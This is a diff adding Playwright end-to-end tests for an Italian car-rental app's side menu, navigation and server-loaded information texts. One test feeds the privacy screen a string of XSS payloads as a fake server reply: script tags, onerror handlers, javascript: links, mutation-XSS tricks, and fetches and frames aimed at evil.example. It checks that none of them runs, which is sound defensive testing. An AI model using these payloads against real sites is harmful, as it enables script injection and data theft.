@@ -1,0 +1,327 @@
+import { expect, test, type Page } from '@playwright/test';
+import { E2E_PORT } from './env';
+import { openApp, pressBack } from './helpers';
+
+const BASE = `http://127.0.0.1:${E2E_PORT}/`;
+const TEXTS = '**/app/testi.php';
+
+const location = (page: Page) =>
+  page.evaluate(() => document.documentElement.dataset.location ?? '');
+const shownScreens = (page: Page) =>
+  page.evaluate(() =>
+    [...document.querySelectorAll<HTMLElement>('#content > .screen')]
+      .filter((s) => !s.hidden)
+      .map((s) => s.id),
+  );
+const origins = (page: Page) =>
+  page.evaluate(() =>
+    ['tpa', 'tpf', 'tps'].map((id) => (document.getElementById(id) as HTMLInputElement).value),
+  );
+
+async function expectMenu(page: Page, open: boolean): Promise<void> {
+  for (const id of ['#sidemenu', '#over'])
+    await (open ? expect(page.locator(id)).toBeVisible() : expect(page.locator(id)).toBeHidden());
+  await expect(page.locator('#menu')).toHaveAttribute('aria-expanded', String(open));
+}
+
+async function openMenu(page: Page): Promise<void> {
+  await page.locator('#menu').tap();
+  await expectMenu(page, true);
+}
+
+/** Holds the reply to one information text until `release` is called. */
+async function holdText(page: Page, id: number): Promise<() => void> {
+  let release!: () => void;
+  const released = new Promise<void>((r) => (release = r));
+  await page.route(TEXTS, async (route) => {
+    if (route.request().postData() === `id=${id}`) await released;
+    await route.continue();
+  });
+  return release;
+}
+
+test.describe('side menu', () => {
+  test('slides in under the header, 280 px wide over 100 ms, and goes with the menu button', async ({
+    page,
+  }) => {
+    await openApp(page);
+    await expectMenu(page, false);
+    // The slide is read in the tap's own task, before it can have ended.
+    const slide = await page.evaluate(() => {
+      document.getElementById('menu')!.click();
+      return document
+        .getElementById('sidemenu')!
+        .getAnimations()
+        .map((a) => a.effect?.getTiming().duration);
+    });
+    expect(slide).toEqual([100]);
+    await expectMenu(page, true);
+    await expect(page.locator('#sidemenu')).toHaveCSS(
+      'transform',
+      /none|matrix\(1, 0, 0, 1, 0, 0\)/,
+    );
+    const menu = (await page.locator('#sidemenu').boundingBox())!;
+    const header = (await page.locator('#header').boundingBox())!;
+    expect(menu).toMatchObject({ x: 0, width: 280 });
+    expect(menu.y).toBeGreaterThanOrEqual(header.y + header.height - 0.5);
+    expect(menu.y + menu.height).toBeCloseTo(740, 0);
+    // The header stays above the overlay, the menu above it.
+    const top = await page.evaluate(() => ({
+      header: document.elementFromPoint(180, 20)?.closest('#header') !== null,
+      menu: document.elementFromPoint(100, 400)?.closest('#sidemenu') !== null,
+      over: document.elementFromPoint(330, 400)?.id,
+    }));
+    expect(top).toEqual({ header: true, menu: true, over: 'over' });
+    await expect(page.locator('#sidemenu .menu-entry')).toHaveText([
+      'Noleggio',
+      'Cerca la sede più vicina',
+      'Offerte',
+      'Fatture online',
+      'Termini e condizioni di noleggio',
+      'Privacy',
+      'Chiama Assistenza',
+    ]);
+    await page.locator('#menu').tap();
+    await expectMenu(page, false);
+  });
+
+  test('a tap on the overlay beside the menu closes both and reaches nothing beneath', async ({
+    page,
+  }) => {
+    const branchLists: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().includes('app/sedi_xml.php')) branchLists.push(r.url());
+    });
+    await openApp(page);
+    await openMenu(page);
+    // Beneath this point lies the car entry of the home screen.
+    const beneath = await page.evaluate(() => {
+      const over = document.getElementById('over')!;
+      over.style.pointerEvents = 'none';
+      const el = document.elementFromPoint(330, 200);
+      over.style.pointerEvents = '';
+      return el?.closest('.gotoauto') !== null;
+    });
+    expect(beneath).toBe(true);
+    await page.locator('#over').tap({ position: { x: 330, y: 200 } });
+    await expectMenu(page, false);
+    expect(await shownScreens(page)).toEqual(['page_42_56']);
+    expect(await location(page)).toBe('');
+    expect(await origins(page)).toEqual(['', '', '']);
+    expect(branchLists).toEqual([]);
+  });
+
+  const entries = [
+    { entry: 'home', screen: 'page_42_56' },
+    { entry: 'chie', screen: 'uib_page_1' },
+    { entry: 'termini', screen: 'condizioni' },
+    { entry: 'privacy', screen: 'privacy_app' },
+  ];
+  for (const { entry, screen } of entries) {
+    test(`the entry ${entry} shows ${screen} behind the menu, which stays open`, async ({
+      page,
+    }) => {
+      await openApp(page);
+      await openMenu(page);
+      await page.locator(`#${entry}`).tap();
+      await expect(page.locator(`#${screen}`)).toBeVisible();
+      expect(await shownScreens(page)).toEqual([screen]);
+      expect(await location(page)).toBe(screen);
+      await expectMenu(page, true);
+    });
+  }
+
+  test('"Privacy" with the menu open, then the back key: the screen before, the menu still open', async ({
+    page,
+  }) => {
+    await openApp(page);
+    await openMenu(page);
+    await page.locator('#chie').tap();
+    await page.locator('#privacy').tap();
+    await expect(page.locator('#privacy_app')).toBeVisible();
+    await pressBack(page);
+    await expect(page.locator('#uib_page_1')).toBeVisible();
+    expect(await location(page)).toBe('uib_page_1');
+    await expectMenu(page, true);
+  });
+
+  test('"Fatture online" opens a window at the invoice area; the app stays as it was', async ({
+    page,
+    context,
+  }) => {
+    await openApp(page);
+    await openMenu(page);
+    await page.locator('#chie').tap();
+    const opened = context.waitForEvent('page');
+    await page.locator('#fatture').tap();
+    const invoices = await opened;
+    await expect.poll(() => invoices.url()).toBe(`${BASE}userarea/index.php`);
+    expect(await shownScreens(page)).toEqual(['uib_page_1']);
+    expect(await location(page)).toBe('uib_page_1');
+    await expectMenu(page, true);
+    await pressBack(page);
+    expect(await location(page)).toBe('');
+  });
+
+  test('"Chiama Assistenza" hands the support number to the dialler as a tel: address', async ({
+    page,
+  }) => {
+    await openApp(page);
+    await openMenu(page);
+    await expect(page.locator('#assistenza')).toHaveAttribute('href', 'tel:+390810000000');
+    await expect(page.locator('#assistenza')).not.toHaveAttribute('target', /.+/);
+    const url = page.url();
+    await page.locator('#assistenza').tap();
+    expect(page.url()).toBe(url);
+    expect(await shownScreens(page)).toEqual(['page_42_56']);
+    await expectMenu(page, true);
+  });
+});
+
+test.describe('information texts', () => {
+  test('3, 4, 5 and 6 are asked for at start, in order, and shown on their screens; 5 nowhere', async ({
+    page,
+  }) => {
+    const asked: Array<string | null> = [];
+    page.on('request', (r) => {
+      if (r.url() === `${BASE}app/testi.php`) asked.push(`${r.method()} ${r.postData()}`);
+    });
+    await openApp(page);
+    expect(asked).toEqual(['POST id=3', 'POST id=4', 'POST id=5', 'POST id=6']);
+
+    await openMenu(page);
+    await page.locator('#termini').tap();
+    await expect(page.locator('#condizioni .screen-title')).toHaveText(
+      'Termini e condizioni di noleggio',
+    );
+    await expect(page.locator('#testoTermini')).toContainText('Deposito cauzionale');
+    await page.locator('#privacy').tap();
+    await expect(page.locator('#privacy_app .screen-title')).toHaveText('Privacy');
+    await expect(page.locator('#testoPrivacy')).toContainText('GDPR');
+    await expect(page.locator('body')).not.toContainText('Modalità di pagamento');
+
+    // No control opens the offers screen: show it to see that its picture fits.
+    await expect(page.locator('#offerte')).toContainText('Estate in viaggio');
+    const fit = await page.evaluate(async () => {
+      const offers = document.getElementById('brisendo')!;
+      offers.hidden = false;
+      const img = offers.querySelector<HTMLImageElement>('#offerte img')!;
+      await img.decode().catch(() => undefined);
+      const sizes = {
+        img: img.getBoundingClientRect().width,
+        area: document.getElementById('offerte')!.clientWidth,
+        natural: Number(img.getAttribute('width')),
+      };
+      offers.hidden = true;
+      return sizes;
+    });
+    expect(fit.natural).toBeGreaterThan(fit.area);
+    expect(fit.img).toBeGreaterThan(0);
+    expect(fit.img).toBeLessThanOrEqual(fit.area);
+  });
+
+  test('a text that arrives while its screen is shown appears there', async ({ page }) => {
+    const release = await holdText(page, 3);
+    await openApp(page);
+    await openMenu(page);
+    await page.locator('#termini').tap();
+    await expect(page.locator('#condizioni .screen-title')).toBeVisible();
+    await expect(page.locator('#testoTermini')).toBeEmpty();
+    await expect(page.locator('#testoPrivacy')).toContainText('GDPR');
+    release();
+    await expect(page.locator('#testoTermini')).toContainText('Deposito cauzionale');
+  });
+
+  test('a failed text leaves its screen with its title alone, and nothing is said', async ({
+    page,
+  }) => {
+    await page.route(TEXTS, (route) =>
+      route.request().postData() === 'id=4' ? route.abort() : route.continue(),
+    );
+    let dialogs = 0;
+    page.on('dialog', () => dialogs++);
+    await openApp(page);
+    await openMenu(page);
+    await page.locator('#termini').tap();
+    await expect(page.locator('#testoTermini')).toContainText('Deposito cauzionale');
+    await page.locator('#privacy').tap();
+    await expect(page.locator('#privacy_app .screen-title')).toHaveText('Privacy');
+    await expect(page.locator('#testoPrivacy')).toBeEmpty();
+    await expect(page.locator('[role="alertdialog"]')).toHaveCount(0);
+    expect(dialogs).toBe(0);
+  });
+
+  test('a hostile fragment runs nothing: no dialog, no request to another host', async ({
+    page,
+  }) => {
+    const HOSTILE = [
+      '<p id="privacy">Informativa</p>',
+      '<script>alert("script")</script>',
+      '<script src="https://evil.example/s.js"></script>',
+      `<img src="x" onerror="alert('img');fetch('https://evil.example/img')">`,
+      `<svg onload="alert('svg')"><circle r="4"></circle></svg>`,
+      `<a id="jslink" href="javascript:alert('link')">Apri</a>`,
+      `<svg><a id="svglink" xlink:href="javascript:alert('svg link')"><text y="20">SVG</text></a></svg>`,
+      '<form action="https://evil.example/form"><input name="q" value="x"><button id="send">Invia</button></form>',
+      '<iframe src="https://evil.example/frame"></iframe>',
+      '<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">',
+      '<link rel="stylesheet" href="https://evil.example/style.css">',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
+      '<base href="https://evil.example/">',
+      `<noscript><p title="</noscript><img src=x onerror=alert('noscript')>"></p></noscript>`,
+      `<math><mtext><table><mglyph><style><img src=x onerror=alert('mglyph')>`,
+      `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert('forms')>`,
+    ].join('');
+    await page.route(TEXTS, (route) =>
+      route.request().postData() === 'id=4'
+        ? route.fulfill({ status: 200, contentType: 'text/html; charset=UTF-8', body: HOSTILE })
+        : route.continue(),
+    );
+    const outside: string[] = [];
+    page.on('request', (r) => {
+      if (!r.url().startsWith(BASE) && !r.url().startsWith('data:')) outside.push(r.url());
+    });
+    const dialogs: string[] = [];
+    page.on('dialog', (d) => {
+      dialogs.push(d.message());
+      void d.dismiss();
+    });
+    await openApp(page);
+    await openMenu(page);
+    await page.locator('#privacy').tap();
+    await page.locator('#over').tap({ position: { x: 330, y: 400 } });
+    const text = page.locator('#testoPrivacy');
+    await expect(text).toContainText('Informativa');
+    await text.getByText('Apri').tap();
+    await text.getByText('SVG').tap();
+    // The server's id does not turn its paragraph into the menu's "Privacy" entry.
+    await text.getByText('Informativa').tap();
+    await page.waitForTimeout(500);
+    expect(dialogs).toEqual([]);
+    expect(outside).toEqual([]);
+    expect(page.url()).toBe(BASE);
+    await expect(
+      text.locator(':is(script, form, input, button, iframe, object, embed, link, meta, base)'),
+    ).toHaveCount(0);
+    await pressBack(page);
+    expect(await location(page)).toBe('');
+  });
+});
+
+// Waits for device information, which never answers in a browser while src/platform/index.ts
+// resolves a promise with the Device plugin object (a proxy that claims to have `then`).
+test.fixme('in a browser, without a push service, registration writes "push error" and nothing else', async ({
+  page,
+}) => {
+  const lines: string[] = [];
+  page.on('console', (m) => {
+    if (m.type() === 'debug') lines.push(m.text());
+  });
+  const registrations: string[] = [];
+  page.on('request', (r) => {
+    if (r.url().endsWith('app/pusg.php')) registrations.push(r.url());
+  });
+  await openApp(page);
+  await expect.poll(() => lines).toEqual(['push error']);
+  expect(registrations).toEqual([]);
+});
